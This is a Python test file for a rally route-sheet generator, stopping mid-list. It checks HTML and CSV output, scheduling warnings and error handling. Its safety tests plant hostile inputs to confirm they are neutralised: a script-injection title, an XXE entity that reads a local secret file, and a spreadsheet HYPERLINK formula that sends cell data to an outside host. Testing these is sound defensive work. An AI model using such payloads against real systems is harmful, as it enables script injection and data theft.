"""The route sheet: rallyplan-sheet applies the stylesheet and writes standalone HTML."""
import csv
import html.parser
import io
import os
import re
import subprocess

from harness import ON_WINE, SHEET, RallyplanTest, only_on_linux, stored_plan, unittest
from test_format import SAMPLE

VERSION = os.environ.get("RALLYPLAN_VERSION", "")
# The Linux build's program, for comparing the Windows one with it.
LINUX_SHEET = os.environ.get("RALLYPLAN_LINUX_SHEET", "")


class Tables(html.parser.HTMLParser):
    """The text of every cell, by table class and row; the text of paragraphs, headings, list
    items, cards and chart labels by class; and the open tags, to see they balance."""

    VOID = {"meta", "col", "br", "img", "link", "hr", "input"}
    # The chart's elements, which the HTML parser takes as elements of their own.
    SVG_VOID = {"line", "circle", "rect"}
    TEXTS = {"p", "h1", "h2", "li", "div", "text", "title"}

    def __init__(self, text):
        super().__init__()
        self.tables, self.texts, self.items, self.stack = {}, {}, {}, []
        self._table = self._row = self._cell = self._list = None
        self._text = []  # (tag, class, text so far) of the open text elements
        self.feed(text)

    def handle_starttag(self, tag, attrs):
        if tag == "br" and self._cell is not None:
            self._cell += " | "
        if tag not in self.VOID:
            self.stack.append(tag)
        attrs = dict(attrs)
        if tag == "table":
            self._table = self.tables.setdefault(attrs.get("class"), [])
        elif tag == "tr" and self._table is not None:
            self._row = []
            self._table.append(self._row)
        elif tag in ("td", "th") and self._row is not None:
            self._cell = ""
        elif tag == "ul":
            self._list = attrs.get("class")
        elif tag in self.TEXTS:
            # A list item takes the class of its list.
            self._text.append([tag, self._list if tag == "li" else attrs.get("class"), ""])

    def handle_startendtag(self, tag, attrs):
        self.handle_starttag(tag, attrs)
        if tag not in self.VOID:
            self.handle_endtag(tag)

    def handle_endtag(self, tag):
        assert self.stack and self.stack[-1] == tag, "unbalanced </%s> in %s" % (tag, self.stack)
        self.stack.pop()
        if tag in ("td", "th") and self._cell is not None:
            self._row.append(self._cell.strip())
            self._cell = None
        elif tag == "table":
            self._table = self._row = None
        elif tag in self.TEXTS and self._text:
            name, cls, text = self._text.pop()
            text = " ".join(text.split())
            if name in ("li", "div", "text"):
                self.items.setdefault(cls, []).append(text)
            else:
                self.texts[cls] = text

    def handle_data(self, data):
        if self._cell is not None:
            self._cell += data
        for entry in self._text:
            entry[2] += data


def sheet_text(data):
    """The text a reader sees, white space normalised: what must agree between platforms."""
    parts = []

    class Text(html.parser.HTMLParser):
        def handle_data(self, d):
            parts.append(d)

    body = data.decode("utf-8")
    Text().feed(body[body.index("<body"):])
    return " ".join(" ".join(parts).split())


def first_difference(expected, actual):
    """Where two sheets part: the line, and that line of each, not the whole of both."""
    at = next((i for i, (x, y) in enumerate(zip(expected, actual)) if x != y), min(len(expected), len(actual)))
    line = expected[:at].count(b"\n")
    begin = expected.rfind(b"\n", 0, at) + 1
    return "first difference at byte %d, line %d (sizes %d and %d)\n  expected: %r\n  actual:   %r" % (
        at, line + 1, len(expected), len(actual), expected[begin:begin + 240].split(b"\n")[0],
        actual[begin:begin + 240].split(b"\n")[0])


class SheetTest(RallyplanTest):
    def sheet(self, *args):
        result = subprocess.run(SHEET + list(args), cwd=self.folder, stdout=subprocess.PIPE,
                                stderr=subprocess.PIPE, timeout=120)
        if ON_WINE:
            result.stdout = result.stdout.replace(b"\r\n", b"\n")
            result.stderr = result.stderr.replace(b"\r\n", b"\n")
        return result

    def make(self, document, *args, name="plan.html"):
        """Writes the document, makes its sheet and returns it parsed."""
        self.write("plan.xml", document)
        result = self.sheet(*(list(args) + ["plan.xml", name]))
        self.assertEqual(0, result.returncode, result.stderr)
        return self.tables(name)

    def tables(self, name="rallyplan.html"):
        parsed = Tables(self.read(name).decode("utf-8"))
        self.assertEqual([], parsed.stack, "every element closed")
        return parsed


def dozen_check_answers():
    """A dozen checks answered in full: fuel at every fourth, TTs and warnings here and there,
    the grades B and A finishing at checks 6 and 12."""
    answers = ["3 May", "Hill Trial", "Club", "Cup", "", "7:45", "Village hall"]
    for i in range(1, 13):
        km, speed = 8 + 2 * i, 30 if i % 2 else 60
        answers += [str(km), str(speed), str(km * 60 // speed), "Point %d" % i]
        answers += [str(i // 4), "before" if i % 8 else "after"] if i % 4 == 0 else [""]
        answers += ["Rocky" if i % 2 else ""]
        answers += (["%d" % i, "%da" % i] if i % 3 == 0 else []) + [""]
        answers += (["Drop at %d" % i, "Cattle"] if i % 5 == 0 else []) + [""]
        answers += ["B" if i == 6 else "A" if i == 12 else ""]
    answers += ["", "1", "Farm gate", "2", "Barn", "3", "Church", "", "3", "3a", "", "Quarry", "6", "",
                "Woods", ""]
    return answers


def plan(checks, start="8:00", fuel_dumps=("1",), tts=("1",), title="Plan"):
    """An event document as rallyplan writes it. Each check is a dict of its texts (distance,
    average, time, open, fuel, position, tt, grade); time and open, when not given, are what
    rallyplan computes from the distance and speed read by atoi's rules."""
    def atoi(text):
        found = re.match(r"\s*([-+]?\d+)", text)
        return int(found.group(1)) if found else 0

    found = re.match(r"\s*(\d+):(\d+)", start)
    clock = int(found.group(1)) * 60 + int(found.group(2)) if found else 8 * 60
    out = ["<?xml version=\"1.0\" ?>", "<event>", "<header><title>%s</title></header>" % title, "<checks>",
           "<check><open>%s</open><location>Clubhouse</location><number>Start</number></check>" % start]
    for i, c in enumerate(checks, 1):
        d, s = atoi(c.get("distance", "20")), atoi(c.get("average", "30"))
        minutes = int(d / s * 60 + 0.5) if s else 0
        clock += minutes
        parts = ["<distance>%s</distance>" % c.get("distance", "20"), "<number>%s</number>" % c.get("number", "Check %d" % i),
                 "<average>%s</average>" % c.get("average", "30"),
                 "<time>%s</time>" % c.get("time", minutes),
                 "<open>%s</open>" % c.get("open", "%02d:%02d" % divmod(clock % 1440, 60)),
                 "<location>Point %d</location>" % i]
        if "fuel" in c:
            position = c.get("position", "after")
            parts.append("<fuel position=\"%s\">%s</fuel>" % (position, c["fuel"]) if position is not None
                         else "<fuel>%s</fuel>" % c["fuel"])
        if "tt" in c:
            parts.append("<description><tt>%s</tt></description>" % c["tt"])
        if "grade" in c:
            parts.append("<finish><grade>%s</grade><time>00:00</time><distance>0</distance></finish>" % c["grade"])
        out.append("<check>%s</check>" % "".join(parts))
    out.append("</checks>")
    out += ["<fuel-location><fuel>%s</fuel><location>Dump %s</location></fuel-location>" % (f, f) for f in fuel_dumps]
    out += ["<tt-location><tt>%s</tt><location>Test %s</location></tt-location>" % (t, t) for t in tts]
    out.append("</event>")
    return "\n".join(out)


# A sound plan: 4 checks of 20 km at 30 km/h, fuel at check 2, TT 1 at check 3, grade A at check 4.
SOUND = [{}, {"fuel": "1"}, {"tt": "1"}, {"grade": "A"}]


class Sheet(SheetTest):
    def test_chart_points_clear_of_the_frame(self):
        # The plot's frame is the rect at 46,16 of 654 by 284; a point on its edge has its
        # labels jammed into the corner. The first and last points of every size stay inside.
        for checks in ([{}], SOUND, [{}] * 12):
            with self.subTest(checks=len(checks)):
                self.make(plan(checks))
                svg = self.read("plan.html").decode().split('<svg class="chart"')[1].split("</svg>")[0]
                points = [(float(x), float(y)) for x, y in re.findall(r'<circle cx="([-\d.]+)" cy="([-\d.]+)"', svg)]
                points += [(float(x) + 3.5, float(y) + 3.5)
                           for x, y in re.findall(r'<rect class="finish" x="([-\d.]+)" y="([-\d.]+)"', svg)]
                self.assertEqual(len(checks) + 1, len(points))
                for x, y in points:
                    self.assertTrue(46 + 4 <= x <= 700 - 8 and 16 + 8 <= y <= 300, (x, y))

    def test_chart_time_axis_from_start_to_finish(self):
        # Start 10:30, legs of 36, 40 and 30 minutes: the finish at 12:16, the hours between.
        for start, checks, labels in [
                ("10:30", [{"distance": "18"}, {"distance": "22", "average": "33"}, {"distance": "15"}],
                 [("start-time", "10:30"), ("hour", "11:00"), ("hour", "12:00"), ("finish-time", "12:16")]),
                # An hour label 2 minutes from the finish's would touch it: its grid line only.
                ("8:00", [{"distance": "31", "average": "30"}],
                 [("start-time", "08:00"), ("finish-time", "09:02")]),
                ("23:30", [{"distance": "60", "average": "40"}],
                 [("start-time", "23:30"), ("hour", "00:00"), ("finish-time", "01:00")])]:
            with self.subTest(start=start):
                self.make(plan(checks, start=start))
                svg = self.read("plan.html").decode().split('<svg class="chart"')[1].split("</svg>")[0]
                shown = re.findall(r'<text class="(start-time|hour|finish-time)"[^>]*>([^<]*)</text>', svg)
                self.assertEqual(labels, shown)

    def test_chart_grade_labels_clear_of_the_line(self):
        # Grades at a gentle leg, a steep one, a flat one and the last point, long and short.
        checks = [{"grade": "Expert, Clubman"}, {"distance": "60", "average": "60", "grade": "B"}, {},
                  {"distance": "0", "grade": "Veteran"}, {"distance": "5", "average": "5"},
                  {"grade": "Sportsman and Juniors"}]
        self.make(plan(checks))
        svg = self.read("plan.html").decode().split('<svg class="chart"')[1].split("</svg>")[0]
        legs = [tuple(map(float, found)) for found in re.findall(
            r'<line x1="([-\d.]+)" y1="([-\d.]+)" x2="([-\d.]+)" y2="([-\d.]+)" stroke="#000" stroke-width="1">', svg)]
        self.assertEqual(len(checks), len(legs))
        labels = re.findall(r'<text class="grade" x="([-\d.]+)" y="([-\d.]+)"[^>]*>([^<]*)</text>', svg)
        self.assertEqual(4, len(labels))

        def crosses(leg, box):
            # A leg meets the box when any of a hundred points along it lies inside.
            x1, y1, x2, y2 = leg
            left, top, right, bottom = box
            return any(left <= x1 + (x2 - x1) * t / 100 <= right and top <= y1 + (y2 - y1) * t / 100 <= bottom
                       for t in range(101))

        for x, y, text in labels:
            # A 9-unit font: the text stands on its baseline, about 5.6 units a character.
            box = (float(x) - 1, float(y) - 9, float(x) + 5.6 * len(text), float(y) + 2)
            self.assertLessEqual(box[2], 700, text)
            for leg in legs:
                self.assertFalse(crosses(leg, box), (text, leg))

    def test_sample_every_value_in_its_place(self):
        self.write("rallyplan.xml", SAMPLE)
        result = self.sheet("rallyplan.xml")
        self.assertEqual(0, result.returncode, result.stderr)
        self.assertEqual(b"Route sheet written to 'rallyplan.html'.\n", result.stdout)
        sheet = self.tables()
        self.assertEqual("Quarry Run", sheet.texts["title"])
        self.assertEqual("12 April", sheet.texts["date"])
        self.assertEqual("Series: Club", sheet.texts["series"])
        self.assertEqual("Key time 08:30, start at Clubhouse", sheet.texts["start"])
        self.assertNotIn("rows", sheet.texts)
        self.assertNotIn("warnings", sheet.items)
        header, start, row = sheet.tables["checks"]
        self.assertEqual(["No.", "Where", "km", "Total km", "km/h", "Min", "Ride", "Opens", "Fuel", "TTs",
                          "Warnings", "Finish"], header)
        self.assertEqual(["Start", "Clubhouse", "", "0", "", "", "0:00", "08:30", "", "", "", ""], start)
        self.assertEqual(["1", "Quarry gate | Forest tracks", "20", "20", "30", "40", "0:40", "09:10",
                          "1 (after) | 20 km since the start", "1 Loop behind the quarry", "",
                          "Juniors finish: ride 0:40, 20 km"], row)
        self.assertEqual([["Grade", "Finishes at", "Where", "km", "Ride"],
                          ["Juniors", "Check 1", "Quarry gate", "20", "0:40"]], sheet.tables["grades"])
        self.assertEqual(["1"], sheet.items["point"])
        self.assertEqual(["Juniors"], sheet.items["grade"])
        self.assertEqual([["Fuel dump", "How riders know it"], ["1", "Car park at the quarry gate"]],
                         sheet.tables["fuel-dumps"])
        self.assertEqual([["TT", "Description"], ["1", "Loop behind the quarry"]], sheet.tables["tts"])
        self.assertNotIn("due-times", sheet.tables)
        self.assertNotIn("card", sheet.items)
        self.assertEqual(SAMPLE, self.read("rallyplan.xml"))

    def test_dozen_checks_totals_agree_with_the_wizard(self):
        result = self.run_rallyplan(dozen_check_answers(), "hill.xml")
        self.assertEqual(0, result.returncode)
        reported = re.findall(r"Total distance so far (\d+)", result.stdout.decode())
        self.assertEqual(0, self.sheet("hill.xml", "sheet.html").returncode)
        sheet = self.tables("sheet.html")
        rows = sheet.tables["checks"][2:]
        self.assertEqual(12, len(rows))
        so_far, minute = 0, 7 * 60 + 45
        for i, row in enumerate(rows, 1):
            km, speed = 8 + 2 * i, 30 if i % 2 else 60
            so_far += km
            minute += km * 60 // speed
            ride = "%d:%02d" % divmod(minute - 465, 60)
            self.assertEqual([str(i), "Point %d" % i + (" | Rocky" if i % 2 else ""), str(km), str(so_far),
                              str(speed), str(km * 60 // speed), ride, "%02d:%02d" % divmod(minute, 60)], row[:8])
            # Each TT beside its description in the list, when the list holds it; TTs one after
            # another with one description share its line.
            described = {"3": "Quarry", "3a": "Quarry", "6": "Woods"}
            lines = []
            for tt in (["%d" % i, "%da" % i] if i % 3 == 0 else []):
                if lines and tt in described and lines[-1][1] == described[tt]:
                    lines[-1][0].append(tt)
                else:
                    lines.append(([tt], described.get(tt)))
            self.assertEqual(" | ".join(", ".join(n) + (" " + d if d else "") for n, d in lines), row[9])
            self.assertEqual("Drop at %d | Cattle" % i if i % 5 == 0 else "", row[10])
            grade = {6: "B", 12: "A"}.get(i)
            self.assertEqual("%s finish: ride %s, %d km" % (grade, ride, so_far) if grade else "", row[11])
        self.assertEqual(reported, [r[3] for r in rows if r[11]])
        self.assertEqual(["1 (before) | 52 km since the start", "2 (after) | 84 km since fuel",
                          "3 (before) | 116 km since fuel"], [r[8] for r in rows if r[8]])
        # Stretches of 84 and 116 km without fuel, against the default range of 80 km, and
        # TTs the list does not hold.
        self.assertEqual(["Check 6: TT 6a is not in the list of TTs.",
                          "Check 8: 84 km without fuel since Check 4, more than the fuel range of 80 km.",
                          "Check 9: TT 9 is not in the list of TTs.", "Check 9: TT 9a is not in the list of TTs.",
                          "Check 12: 116 km without fuel since Check 8, more than the fuel range of 80 km.",
                          "Check 12: TT 12 is not in the list of TTs.", "Check 12: TT 12a is not in the list of TTs."],
                         sheet.items["warnings"])

    def test_other_root_and_missing_elements_still_give_a_sheet(self):
        self.write("odd.xml", "<rally><checks><check/><check><distance>x</distance></check>"
                              "<check><location>Somewhere</location><distance>5</distance></check>"
                              "</checks><tt-location><location>No number</location></tt-location></rally>")
        self.assertEqual(0, self.sheet("odd.xml").returncode)
        sheet = self.tables("odd.html")
        self.assertEqual("", sheet.texts["title"])
        self.assertEqual(["1", "", "x", "0", "", "", "0:00", "00:00", "", "", "", ""], sheet.tables["checks"][2])
        self.assertEqual(["2", "Somewhere", "5", "5"], sheet.tables["checks"][3][:4])
        self.assertEqual([["", "No number"]], sheet.tables["tts"][1:])
        self.write("bare.xml", "<event/>")
        self.assertEqual(0, self.sheet("bare.xml").returncode)
        self.assertEqual({}, self.tables("bare.html").tables)


class PlanWarnings(SheetTest):
    """A table of plans, each with one planted problem, against the findings they give. The plans
    are kept in tests/plans, made by plan() from SOUND with one text changed (their names say which)."""

    CASES = [
        ("sound plan", "sound", {}, []),
        ("decimal distance", "decimal-distance", {},
         ["Check 2: the distance \u201c12.5\u201d is read as 12 km."]),
        ("letter O for zero", "letter-o-for-zero", {},
         ["Check 2: the distance \u201c2O\u201d is read as 2 km.", "Check 2 is 2 km from Check 1, closer than 5 km."]),
        ("no digits in the speed", "speed-without-digits", {},
         ["Check 1: the average speed \u201cabc\u201d is read as 0 km/h.",
          "Check 1: the average speed is 0 km/h, so the schedule gives this check no ride time."]),
        ("speed typo", "speed-typo", {},
         ["Check 3: the average speed 480 km/h is above 60 km/h."]),
        ("speed limit from the option", "sound", {"--max-speed": "25"},
         ["Check %d: the average speed 30 km/h is above 25 km/h." % i for i in range(1, 5)]),
        ("ride time typed over", "ride-time-typed-over", {"--fuel-range": "200"},
         ["Check 1: the ride time \u201c203\u201d minutes is stored, but the schedule used 200 (100 km at 30 km/h)."]),
        ("start time with a dot", "start-time-with-a-dot", {},
         ["Start: the start time \u201c8.30\u201d is not in hh:mm form; rallyplan then keeps the current minute."]),
        ("close check", "close-check", {},
         ["Check 1 is 3 km from the start, closer than 5 km."]),
        ("the check's own label", "own-label", {},
         ["Check 2A is 3 km from Check 2, closer than 5 km."]),
        ("gap from the option", "sound", {"--min-gap": "21"},
         ["Check %d is 20 km from %s, closer than 21 km." % (i, "the start" if i == 1 else "Check %d" % (i - 1))
          for i in range(1, 5)]),
        ("long stretch to the end", "sound", {"--fuel-range": "39"},
         ["Check 2: 40 km without fuel since the start, more than the fuel range of 39 km.",
          "Check 4: 40 km without fuel since Check 2, more than the fuel range of 39 km (to the last check)."]),
        ("fuel dump not in the list", "fuel-dump-not-listed", {},
         ["Check 2: fuel dump 4 is not in the list of fuel dumps.",
          "Fuel dump 1 is in the list of fuel dumps but at no check."]),
        ("unused fuel dump", "unused-fuel-dump", {},
         ["Fuel dump 2 is in the list of fuel dumps but at no check."]),
        ("TT not in the list", "tt-not-listed", {},
         ["Check 3: TT 9 is not in the list of TTs.", "TT 1 is in the list of TTs but in no check\u2019s section."]),
        ("fuel position misspelt", "fuel-position-misspelt", {},
         ["Check 2: the fuel position \u201cbefor\u201d is neither before nor after."]),
        ("fuel position missing", "fuel-position-missing", {},
         ["Check 2: fuel dump 1 has no position, before or after the check."]),
        ("grade at two checks", "grade-finishes-twice", {},
         ["Grade A finishes at Check 4 and already at Check 2."]),
        # The sheet's times are the schedule's, not what the document stores.
        ("opening time stored wrong", "opening-time-stored-wrong", {},
         ["Check 3 opens at 07:00 in the document, but at 10:00 by its distance and speed."]),
        ("grade totals stored wrong", "finish-totals-stored-wrong", {},
         ["Check 4: the finish of grade A stores the total time “99:99”, but the schedule rides 2:40 to it.",
          "Check 4: the finish of grade A stores the total distance “777”, but the schedule has 80 km to it."]),
        ("distance below zero", "distance-below-zero", {},
         ["Check 3 is -20 km from Check 2, closer than 5 km.", "Check 3 opens at 08:41, before Check 2 (09:20)."]),
    ]

    def test_each_planted_problem_gives_its_findings(self):
        for name, document, options, expected in self.CASES:
            with self.subTest(name):
                args = [a for pair in options.items() for a in pair]
                sheet = self.make(stored_plan(document + ".xml"), *args)
                self.assertEqual(expected, sheet.items.get("warnings", []))
                if not expected:
                    self.assertNotIn(b'<ul class="warnings">', self.read("plan.html"))


class RowTimes(SheetTest):
    """Due and closing times of the rows, through midnight: the start at 23:30, check 1 at 23:50
    and check 2 at 00:10."""

    NIGHT = plan([{"average": "60"}, {"average": "60"}], start="23:30", fuel_dumps=(), tts=())
    CASES = [
        # options, header text, rows, closes of start, check 1, check 2
        (["--rows", "15"], "Due times for row 0 to row 15; late limit 60 minutes.", range(0, 16),
         ["00:45", "01:05", "01:25"]),
        (["--rows", "15", "--late", "30"], "Due times for row 0 to row 15; late limit 30 minutes.", range(0, 16),
         ["00:15", "00:35", "00:55"]),
        (["--rows", "7", "--first-row", "1", "--late", "30"], "Due times for row 1 to row 7; late limit 30 minutes.",
         range(1, 8), ["00:07", "00:27", "00:47"]),
        (["--rows", "0"], "Due times for row 0 to row 0; late limit 60 minutes.", range(0, 1),
         ["00:30", "00:50", "01:10"]),
    ]

    def test_due_and_closing_times(self):
        for args, header, rows, closes in self.CASES:
            with self.subTest(args=args):
                data = self.make(self.NIGHT, *args)
                # Past midnight is later, not earlier: a sound plan.
                self.assertNotIn("warnings", data.items)
                self.assertTrue(data.texts["rows"].startswith(header), data.texts["rows"])
                schedule = data.tables["checks"]
                self.assertEqual("Closes", schedule[0][8])
                self.assertEqual(closes, [r[8] for r in schedule[1:]])
                html = self.read("plan.html").decode()
                crews = html.split('<section class="crew">')[1:]
                self.assertEqual(3, len(crews))
                for crew, opens, title in zip(crews, (23 * 60 + 30, 23 * 60 + 50, 10), ("Start", "Check 1", "Check 2")):
                    crew_sheet = Tables(crew.split("</section>")[0])
                    self.assertTrue(crew_sheet.texts[None].startswith(title), crew_sheet.texts)
                    due = {}
                    for line in crew_sheet.tables["due-times"][1:]:
                        due.update((int(r), t) for r, t in zip(line[0::2], line[1::2]) if r)
                    self.assertEqual({r: "%02d:%02d" % divmod((opens + r) % 1440, 60) for r in rows}, due)
                    self.assertIn("last row %d due %02d:%02d; closes %s" % (
                        rows[-1], *divmod((opens + rows[-1]) % 1440, 60),
                        closes[("Start", "Check 1", "Check 2").index(title)]), crew_sheet.texts["crew-times"])
                cards = data.items["card"]
                self.assertEqual(["Row %d: Start %02d:%02d 1 %02d:%02d 2 %02d:%02d" % (
                    r, *divmod((1410 + r) % 1440, 60), *divmod((1430 + r) % 1440, 60), *divmod((10 + r) % 1440, 60))
                    for r in rows], cards)


    def test_rows_are_bounded_and_so_is_the_sheet(self):
        # 30,000 checks: with 999 rows the option is refused, and with the most rows the
        # sheet would hold over 15 million due times, and is refused before it is made.
        self.write("big.xml", "<event><checks><check><open>8:00</open></check>" +
                   "<check><distance>1</distance><average>60</average></check>" * 30000 + "</checks></event>")
        too_many = self.sheet("--rows", "999", "big.xml")
        self.assertEqual(2, too_many.returncode)
        self.assertIn(b"--rows takes a whole number from 0 to 500, not '999'", too_many.stderr)
        too_large = self.sheet("--rows", "500", "big.xml")
        self.assertEqual(1, too_large.returncode)
        self.assertIn(b"would hold 15030501 due times, more than 1000000; give fewer rows", too_large.stderr)
        self.assertEqual(["big.xml"], os.listdir(self.folder))
        # 1,999 checks and the start: 500 rows are a million due times, the most; 501 are over.
        self.write("edge.xml", "<event><checks><check><open>8:00</open></check>" +
                   "<check><distance>1</distance><average>60</average></check>" * 1999 + "</checks></event>")
        self.assertEqual(1, self.sheet("--first-row", "0", "--rows", "500", "edge.xml").returncode)
        self.assertEqual(0, self.sheet("--first-row", "1", "--rows", "500", "edge.xml").returncode)
        self.assertEqual(2000, self.read("edge.html").count(b'<section class="crew">'))

    def test_crew_sheet_of_a_check_past_the_whole_numbers(self):
        # A typo of a distance puts the check billions of minutes on, which the stylesheet writes
        # in exponent form; its crew sheet and cards still give the schedule's times.
        data = self.make(plan([{}, {"distance": "99999999999", "average": "1", "open": "10:47"}]), "--rows", "1")
        opens = data.tables["checks"][3][7]
        self.assertEqual("10:47", opens)
        self.assertIn("Opens <strong>%s</strong>;" % opens, self.read("plan.html").decode())
        self.assertTrue(data.items["card"][0].endswith(" 2 " + opens), data.items["card"])


class Csv(SheetTest):
    def test_read_back_by_a_csv_parser(self):
        checks = [{"fuel": "1"}, {"tt": "1", "grade": "A, the \"fast\" one"}]
        document = plan(checks, title="Caf\u00e9").replace(
            "Point 1", "Chez \u00c0 \u0160ar\u00e9 \u0420\u0443\u0441\u00a0\u20ac, \"gate\"")
        self.write("plan.xml", document)
        result = self.sheet("--csv", "--rows", "3", "plan.xml")
        self.assertEqual((0, b"Route sheet written to 'plan.csv'.\n"), (result.returncode, result.stdout))
        data = self.read("plan.csv")
        self.assertTrue(data.endswith(b"\r\n"))
        self.assertNotIn(b"\n", data.replace(b"\r\n", b""))
        records = list(csv.reader(io.StringIO(data.decode("utf-8"), newline="")))
        self.assertEqual(["Check", "Location", "Terrain", "km", "Total km", "km/h", "Min", "Ride", "Opens", "Closes",
                          "Fuel dump", "Fuel position", "km since fuel", "TTs", "Warnings", "Finishing grade"],
                         records[0])
        self.assertEqual(["Start", "Clubhouse", "", "", "0", "", "", "0:00", "08:00", "09:03", "", "", "", "", "", ""],
                         records[1])
        self.assertEqual(["Check 1", "Chez \u00c0 \u0160ar\u00e9 \u0420\u0443\u0441\u00a0\u20ac, \"gate\"", "",
                          "20", "20", "30", "40", "0:40", "08:40", "09:43", "1", "after", "20", "", "", ""], records[1 + 1])
        self.assertEqual(["Check 2", "Point 2", "", "20", "40", "30", "40", "1:20", "09:20", "10:23", "", "", "", "1",
                          "", "A, the \"fast\" one"], records[3])
        self.assertEqual(4, len(records))
        # Without --rows there is no closing time.
        self.assertEqual(0, self.sheet("--csv", "plan.xml", "plain.csv").returncode)
        self.assertNotIn("Closes", self.read("plain.csv").decode())


    def test_formulas_stay_text_and_numbers_stay_numbers(self):
        # What a spreadsheet would run, in the cells an organiser types.
        link = '=HYPERLINK("http://example.com/?"&A1,"Click")'
        document = plan([{"distance": "-5", "tt": "@SUM(A1)"}, {"grade": "+A"}]).replace(
            "Point 1", link.replace("&", "&amp;").replace('"', "&quot;")).replace("Point 2", "-x")
        self.write("plan.xml", document)
        self.assertEqual(0, self.sheet("--csv", "plan.xml").returncode)
        records = list(csv.reader(io.StringIO(self.read("plan.csv").decode("utf-8"), newline="")))
        self.assertEqual(["Check 1", "'" + link, "-5", "-5", "'@SUM(A1)"], [records[2][i] for i in (0, 1, 3, 4, 12)])
        self.assertEqual(["'-x", "'+A"], [records[3][1], records[3][14]])


class Safety(SheetTest):
    def test_hostile_title_stays_text(self):
        sheet = self.make(plan(SOUND, title="a\\\"b&lt;/style&gt;&lt;script&gt;x()&lt;/script&gt;"))
        self.assertEqual('a\\"b</style><script>x()</script>', sheet.texts["title"])
        html = self.read("plan.html").decode()
        self.assertEqual(1, html.count("</style>"))
        self.assertNotIn("<script>", html)
        self.assertIn('content: "a\\\\\\"b\\3c /style>\\3c script>x()\\3c /script>"', html)

    def test_external_entities_are_not_read(self):
        self.write("secret.txt", "TOPSECRET")
        self.write("plan.xml", '<?xml version="1.0"?>\n<!DOCTYPE event [<!ENTITY x SYSTEM "secret.txt">]>\n'
                               "<event><header><title>A &x; B</title></header><checks/></event>")
        result = self.sheet("plan.xml")
        self.assertIn(result.returncode, (0, 1))
        for name in os.listdir(self.folder):
            if name != "secret.txt":
                self.assertNotIn(b"TOPSECRET", self.read(name))
        self.assertNotIn(b"TOPSECRET", result.stdout + result.stderr)


@unittest.skipUnless(ON_WINE and os.path.exists(LINUX_SHEET), "needs the Windows build and the Linux one")
class SameOnBothPlatforms(SheetTest):
    """rallyplan-sheet.exe makes the very sheet the Linux program makes, from the same C++."""

    ACCENTED = "Carri\u00e8re \u0160 \u0420\u0443\u0441\u00a0\u20ac"

    def test_same_sheet_as_on_linux(self):
        self.assertEqual(0, self.run_rallyplan(dozen_check_answers(), "hill.xml").returncode)
        self.write("rallyplan.xml", SAMPLE.replace(b"Quarry Run", self.ACCENTED.encode()))
        # Texts of blanks only, or beginning with a tab.
        self.write("blanks.xml", "<event><checks><check><open>8:00</open><location> </location></check>"
                                 "<check><distance>10</distance><average>30</average><time> </time>"
                                 "<location>\t9 </location><fuel position=\"after\"> </fuel></check></checks></event>")
        for document in ("rallyplan.xml", "hill.xml", "blanks.xml"):
            for args in ([], ["--rows", "3", "--late", "30"], ["--csv"], ["--csv", "--rows", "2"]):
                with self.subTest(document=document, args=args):
                    self.assertEqual(0, self.sheet(*(args + [document, "wine.out"])).returncode)
                    linux = subprocess.run([LINUX_SHEET] + args + [document, "linux.out"], cwd=self.folder,
                                           stdout=subprocess.DEVNULL, timeout=120)
                    self.assertEqual(0, linux.returncode)
                    ours = self.read("wine.out")
                    self.assertTrue(ours == self.read("linux.out"), first_difference(self.read("linux.out"), ours))
                    if document == "rallyplan.xml" and "--csv" not in args:
                        self.assertIn(self.ACCENTED.encode(), ours)


class EndOfRun(SheetTest):
    """A normal run ends with the route sheet beside the document, in the viewer."""

    def test_the_sheet_is_written_and_shown(self):
        answers = dozen_check_answers()
        result = self.run_rallyplan(answers, "hill.xml")
        self.assertEqual((0, b""), (result.returncode, result.stderr))
        self.assertShown("hill.html")
        # The dialogue is as it was: the sheet adds nothing to it.
        self.assertNotIn("sheet", result.stdout.decode())
        self.assertEqual(["hill.html", "hill.xml"], sorted(os.listdir(self.folder)))
        # The very sheet rallyplan-sheet makes of the saved document.
        shown = self.read("hill.html")
        self.assertEqual(0, self.sheet("hill.xml", "again.html").returncode)
        self.assertEqual(self.read("again.html"), shown)
        opens = [row[7] for row in self.tables("hill.html").tables["checks"][1:]]
        self.assertEqual(re.findall(r" Check opens at (\d\d:\d\d)", result.stdout.decode()), opens[1:])

    def test_a_sheet_that_cannot_be_written_shows_the_document(self):
        os.mkdir(self.path("hill.html"))
        self.write("plan.html", SAMPLE)
        cases = [("hill.xml", "hill.html"), ("plan.html", "plan.html")]
        for document, sheet in cases:
            with self.subTest(document):
                if os.path.exists(self.viewer_log):
                    os.remove(self.viewer_log)
                result = self.run_rallyplan(["", "", "", "8:30", "", "", "", ""], document)
                self.assertEqual(0, result.returncode)
                errors = result.stderr.decode().splitlines()
                self.assertEqual(1, len(errors), errors)
                self.assertTrue(errors[0].startswith("Could not write the route sheet '%s': " % sheet), errors)
                self.assertTrue(errors[0].endswith("; showing the document instead."), errors)
                self.assertShown(document)
                self.assertIn(b"<open>8:30</open>", self.read(document))
        self.assertTrue(os.path.isdir(self.path("hill.html")))

    @only_on_linux
    def test_without_a_viewer_the_run_says_where_the_file_to_see_is(self):
        # No xdg-open anywhere on the path: the sheet, or the document shown in its place.
        self.env["PATH"] = os.path.join(self._root, "no-programs")
        os.mkdir(self.env["PATH"])
        os.mkdir(self.path("plan.html"))
        cases = [("hill.xml", [], "the route sheet is in 'hill.html'"),
                 ("plan.xml", ["Could not write the route sheet 'plan.html'"], "the document is in 'plan.xml'")]
        for document, before, where in cases:
            with self.subTest(document):
                result = self.run_rallyplan(["", "", "", "8:30", "", "", "", ""], document)
                self.assertEqual(0, result.returncode)
                errors = result.stderr.decode().splitlines()
                self.assertEqual(before, [e.split(":")[0] for e in errors[:-1]])
                self.assertEqual("No viewer could be started; %s." % where, errors[-1])
                self.assertIn(b"<open>8:30</open>", self.read(document))

    def test_the_early_end_writes_no_sheet(self):
        self.write("hill.xml", SAMPLE)
        result = self.run_rallyplan(["", "", "", ""], "hill.xml")
        self.assertEqual((0, b""), (result.returncode, result.stderr))
        self.assertIsNone(self.viewer_calls(expect_call=False))
        self.assertEqual(["hill.xml"], os.listdir(self.folder))
        # Its sheet says the start check is gone, and starts from the check after it.
        sheet = self.make(self.read("hill.xml").decode())
        self.assertEqual(["No start check: the first check, Check 1, has a distance, as the checks after the start "
                          "have; a run ended at its start time removes the start check. The schedule starts from "
                          "Check 1."], sheet.items["warnings"])


class Errors(SheetTest):
    def test_missing_unreadable_or_own_document(self):
        self.write("broken.xml", "<event><header>")
        self.write("plan.xml", SAMPLE)
        os.symlink("plan.xml", self.path("link.html"))
        os.symlink("missing.xml", self.path("dangling.xml"))
        cases = [
